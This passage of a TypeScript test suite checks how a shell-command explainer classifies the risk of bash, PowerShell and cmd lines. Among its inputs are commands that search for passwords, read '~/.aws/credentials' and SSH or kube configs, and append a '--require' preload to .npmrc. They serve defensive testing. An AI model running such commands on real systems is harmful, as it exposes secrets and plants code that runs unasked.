    ['date -s "2020-01-01"', 'bash', 'changeComputerSettings', ['outside', 'maybe'], 'elsewhere', false],
    ['date --set="2020-01-01 10:00"', 'bash', 'changeComputerSettings', ['outside', 'maybe'], 'elsewhere', false],
    ['date -us 10:00', 'bash', 'changeComputerSettings', ['outside', 'maybe'], 'elsewhere', false],
    ['date 010112002020', 'bash', 'changeComputerSettings', ['outside', 'maybe'], 'elsewhere', false],
    ['sudo date -s 10:00', 'bash', 'changeComputerSettings', ['outside', 'maybe'], 'elsewhere', false],
    ['date -j 0101', 'bash', 'other', ['read'], 'chosen', true],
    ['date -d 20200101 +%s', 'bash', 'other', ['read'], 'chosen', true],
    ['date +%Y-%m-%d', 'bash', 'other', ['read'], 'chosen', true],
    ['file -C -m notes.txt', 'bash', 'create', ['create'], 'chosen', false],
    ['file --compile --magic-file=notes.txt', 'bash', 'create', ['create'], 'chosen', false],
    ['file -C', 'bash', 'create', ['create'], 'chosen', false],
    ['file -m notes.txt a.txt', 'bash', 'read', ['read'], 'chosen', true],
    ['mlr -I --csv sort -f a notes.txt', 'bash', 'edit', ['change'], 'chosen', false],
    ['mlr --csv sort -f a notes.txt', 'bash', 'read', ['read'], 'chosen', true],
    ['ffprobe -report a.txt', 'bash', 'create', ['create'], 'chosen', false],
    ['ffprobe a.txt', 'bash', 'read', ['read'], 'chosen', true],
    ['Set-Date -Date "2020-01-01"', 'ps', 'changeComputerSettings', ['outside', 'maybe'], 'elsewhere', false],
    ['date 01-01-2020', 'cmd', 'changeComputerSettings', ['outside', 'maybe'], 'elsewhere', false],
    ['time 10:00', 'cmd', 'changeComputerSettings', ['outside', 'maybe'], 'elsewhere', false],
  ]))('%s (%s)', (_line, _shell, row) => expectRow(row));

  it('names the file a magic file is compiled into', () => {
    expect(JSON.stringify((cardOf('file -C -m notes.txt', 'bash').ir as CardIR).what)).toContain('"name":"notes.txt.mgc"');
  });
});

describe('the host of an rsync, ssh, sftp or git address', () => {
  it.each(table([
    ['rsync -av rsync://mirror.example.org/pub/ ./pub/', 'bash', 'internet', ['internet', 'create'], 'chosen', true],
    ['sftp -b pats.txt sftp://files.example.org', 'bash', 'exchangeWithComputer', ['send', 'internet'], null, false],
    ['rsync -av rsync://mirror.example.org/pub/ ./pub/', 'ps', 'internet', ['internet', 'create'], 'chosen', true],
  ]))('%s (%s)', (_line, _shell, row) => expectRow(row));

  it.each([
    ['rsync -av rsync://mirror.example.org/pub/ ./pub/', 'bash', 'mirror.example.org'],
    ['rsync -av rsync://user@mirror.example.org:873/pub/ ./pub/', 'bash', 'mirror.example.org'],
    ['rsync -av rsync://[2001:db8::1]/pub/ ./pub/', 'bash', '2001:db8::1'],
    ['rsync -av rsync://$MIRROR/pub/ ./pub/', 'bash', '$MIRROR'],
    ['sftp -b pats.txt sftp://files.example.org', 'bash', 'files.example.org'],
    ['scp sftp://me@files.example.org/a.txt .', 'bash', 'files.example.org'],
    ['ssh ssh://me@box.example.org:2222', 'bash', 'box.example.org'],
    ['ssh ssh://me@box.example.org:2222 ls', 'bash', 'box.example.org'],
    ['git clone git://git.example.org/repo.git', 'bash', 'git.example.org'],
    ['git clone ssh://git@git.example.org:7999/team/repo.git', 'bash', 'git.example.org'],
    ['rsync -av rsync://mirror.example.org/pub/ ./pub/', 'ps', 'mirror.example.org'],
    ['scp sftp://me@files.example.org/a.txt .', 'ps', 'files.example.org'],
    ['ssh ssh://me@box.example.org:2222', 'cmd', 'box.example.org'],
    ['sftp -b pats.txt sftp://files.example.org', 'cmd', 'files.example.org'],
  ] as const)('%s (%s) names %s', (line, shell, host) => {
    const said = JSON.stringify((cardOf(line, shell).ir as CardIR).what);
    expect(said).toMatch(new RegExp(`"(?:host|server|where)":"${host.replace(/[$[\]]/g, '\\$&')}"`));
    for (const scheme of ['rsync', 'sftp', 'ssh', 'git']) expect(said).not.toContain(`:"${scheme}"`);
  });
});

describe('findstr reads what it names', () => {
  it.each(table([
    ['findstr foo a.txt', 'cmd', 'read', ['read'], 'chosen', true],
    ['findstr /i /c:"hello world" a.txt notes.txt', 'cmd', 'read', ['read'], 'chosen', true],
    ['findstr /s foo *.txt', 'cmd', 'list', ['read'], 'chosen', true],
    ['findstr /sin key *', 'cmd', 'list', ['read'], 'chosen', true],
    ['findstr /s foo src\\*.js', 'cmd', 'list', ['read'], 'chosen', true],
    ['findstr /g:notes.txt a.txt', 'cmd', 'read', ['read'], 'chosen', true],
    ['findstr foo C:\\Windows\\win.ini', 'cmd', 'read', ['outside', 'read'], 'elsewhere', false],
    ['findstr /g:C:\\tmp\\p.txt a.txt', 'cmd', 'read', ['outside', 'read'], 'elsewhere', false],
    ['findstr.exe foo a.txt', 'cmd', 'read', ['read'], 'chosen', true],
    ['findstr /s foo *.txt', 'ps', 'list', ['read'], 'chosen', true],
    ['findstr foo a.txt', 'ps', 'read', ['read'], 'chosen', true],
    ['findstr foo a.txt', 'bash', 'read', ['read'], 'chosen', true],
  ]))('%s (%s)', (_line, _shell, row) => expectRow(row));

  it('meets the files of secrets of a folder it searches whole', () => {
    const withSecret = win({ home: WIN_HOME, files: [`${WIN_PROJ}\\.env`, `${WIN_PROJ}\\a.txt`], dirs: [`${WIN_PROJ}\\src`] });
    const card = explainCommand('findstr /s password *', { shell: 'cmd', cwd: WIN_PROJ, home: WIN_HOME, platform: withSecret, withIR: true });
    expect(card.risk).toContain('send');
    expect(card.mayRemember).toBe(false);
    expect(keysOf(card.ir)).toContain('card.note.secretFileSeen');
  });
});

describe('a settings or environment file named by an option', () => {
  it.each(table([
    ['docker run --env-file .env node:20 node app.js', 'bash', 'other', ['maybe'], null, false, ['secretFile']],
    ['docker compose --env-file=.env up', 'bash', 'other', ['maybe'], null, false, ['secretFile']],
    ['terraform plan -var-file=.env', 'bash', 'other', ['maybe'], null, false, ['secretFile']],
    ['kubectl --kubeconfig ~/.kube/config get pods', 'bash', 'other', ['outside', 'maybe'], 'home', false, ['secretFile']],
    ['uv run --env-file .env python a.py', 'bash', 'run', ['maybe'], 'chosen', false, ['secretFile']],
    ['uv run --env-file=.env python a.py', 'bash', 'run', ['maybe'], 'chosen', false, ['secretFile']],
    ['npx dotenv -e .env -- node x.js', 'bash', 'run', ['internet', 'maybe'], 'chosen', false, ['secretFile']],
    ['npx env-cmd -f .env node x.js', 'bash', 'run', ['internet', 'maybe'], 'chosen', false, ['secretFile']],
    ['node --env-file .env main.js', 'bash', 'run', ['maybe'], 'chosen', false, ['secretFile']],
    ['ssh -F ~/.ssh/config host', 'bash', 'internet', ['send', 'internet', 'outside', 'maybe'], 'home', false, ['secretFileSeen', 'sshAlsoRunsHere']],
    ['scp -F ~/.ssh/config a.txt host:', 'bash', 'sendFilesOnline', ['send', 'internet', 'outside', 'maybe'], 'home', false, ['secretFileSeen']],
    ['docker run --env-file .env node:20', 'ps', 'other', ['maybe'], null, false, ['secretFile']],
    ['docker run --env-file .env node:20', 'cmd', 'other', ['maybe'], null, false, ['secretFile']],
    ['uv run --env-file .env python a.py', 'ps', 'run', ['maybe'], 'chosen', false, ['secretFile']],
    ['mysql --defaults-file=.env -e "select 1"', 'bash', 'other', ['maybe'], null, false, ['secretFile']],
    ['gpg --passphrase-file .env -d a.gpg', 'bash', 'other', ['maybe'], null, false, ['secretFile']],
    ['rsync -a --password-file=.env src/ rsync://h/m/', 'bash', 'sendFilesOnline', ['send', 'internet', 'read'], 'chosen', false, ['secretFileSeen']],
    ['npx eslint -c .env --fix src', 'bash', 'edit', ['internet', 'change'], 'chosen', false, ['secretFile']],
    ['npx tsc -p ~/.aws/credentials', 'bash', 'run', ['internet', 'outside', 'maybe'], 'home', false, ['secretFile']],
  ]))('%s (%s)', (_line, _shell, row) => expectRow(row));

  it('says no secret of a settings file that holds none', () => {
    for (const line of ['docker run --env-file notes.txt node:20', 'uv run --env-file notes.txt python a.py']) {
      expect(keysOf(cardOf(line, 'bash').ir), line).not.toContain('card.note.secretFile');
    }
  });
});

describe('commands over names made at run time are never remembered', () => {
  it('reads the files a listing hands to Get-Content and Select-String', () => {
    for (const line of ['Get-ChildItem src | Get-Content', 'Get-ChildItem src | Select-String key']) {
      expect(keysOf(cardOf(line, 'ps').ir), line).toContain('card.np.foundIn');
    }
  });

  it('never reads a bracketed command as the name of a file', () => {
    expect(JSON.stringify((cardOf('Get-Content (Get-ChildItem src)', 'ps').ir as CardIR).what)).not.toContain('Get-ChildItem');
  });

  it.each(table([
    ['for f in $(ls src); do head -3 "src/$f"; done', 'bash', 'read', ['read'], 'chosen', false],
    ['for f in `ls src`; do cat src/$f; done', 'bash', 'read', ['read'], 'chosen', false],
    ['ls src | while read f; do cat "src/$f"; done', 'bash', 'read', ['read'], 'chosen', false],
    ['while read f; do head -1 "$f"; done < notes.txt', 'bash', 'read', ['outside', 'read'], 'elsewhere', false],
    ['x=$(ls src); cat "src/$x"', 'bash', 'read', ['read'], 'chosen', false],
    ['x=$(ls src); for f in $x; do wc -l "src/$f"; done', 'bash', 'read', ['read'], 'chosen', false],
    ['for f in *.txt; do head -3 "$f"; done', 'bash', 'read', ['read'], 'chosen', true],
    ['for f in a.txt notes.txt; do cat $f; done', 'bash', 'read', ['read'], 'chosen', true],
    ['cat "$(pwd)/a.txt"', 'bash', 'read', ['read'], 'chosen', true],
    ['foreach ($f in Get-ChildItem src) { Get-Content "src\\$f" }', 'ps', 'read', ['read'], 'chosen', false],
    ['Get-ChildItem src | ForEach-Object { Get-Content $_ }', 'ps', 'read', ['read'], 'chosen', false],
    ["foreach ($f in 'a.txt','notes.txt') { Get-Content $f }", 'ps', 'read', ['read'], 'chosen', true],
    ['$f = Get-ChildItem src; Get-Content $f', 'ps', 'read', ['read'], 'chosen', false],
    ['Get-Content (Get-ChildItem src)', 'ps', 'read', ['outside', 'read'], 'elsewhere', false],
    ["$f = 'a.txt'; Get-Content $f", 'ps', 'read', ['read'], 'chosen', true],
    ['Get-ChildItem src | Get-Content', 'ps', 'read', ['read'], 'chosen', false],
    ['Get-ChildItem src | Select-String key', 'ps', 'read', ['read'], 'chosen', false],
    ['Get-Content a.txt | Select-String key', 'ps', 'read', ['read'], 'chosen', true],
    ["for /f %i in ('dir /b src') do type src\\%i", 'cmd', 'read', ['read'], 'chosen', false],
    ['for /f %i in (notes.txt) do type %i', 'cmd', 'read', ['outside', 'read'], 'elsewhere', false],
    ['for %f in (*.txt) do type %f', 'cmd', 'read', ['read'], 'chosen', true],
  ]))('%s (%s)', (_line, _shell, row) => expectRow(row));
});

describe("writes of a package manager's own settings files", () => {
  it.each(table([
    ['echo \'preload = ["./x.ts"]\' > bunfig.toml', 'bash', 'create', ['create'], 'chosen', false, ['decidesWhatRuns']],
    ['echo \'module.exports={}\' > .pnpmfile.cjs', 'bash', 'create', ['create'], 'chosen', false, ['decidesWhatRuns']],
    ['echo \'[global]\' >> pip.conf', 'bash', 'edit', ['change'], 'chosen', false, ['decidesWhatRuns']],
    ['cp a.txt pnpm-workspace.yaml', 'bash', 'copy', ['create'], 'chosen', false, ['decidesWhatRuns']],
    ['echo x > src/uv.toml', 'bash', 'create', ['create'], 'chosen', false, ['decidesWhatRuns']],
    ['echo \'node-options=--require ./x.js\' >> .npmrc', 'bash', 'edit', ['change'], 'chosen', false, ['decidesWhatRuns']],
    ['echo x > bunfig.toml.md', 'bash', 'create', ['create'], 'chosen', true],
    ["Set-Content bunfig.toml 'preload = []'", 'ps', 'create', ['create'], 'chosen', false, ['decidesWhatRuns']],
    ['echo x > pip.ini', 'cmd', 'create', ['create'], 'chosen', false, ['decidesWhatRuns']],
  ]))('%s (%s)', (_line, _shell, row) => expectRow(row));
});
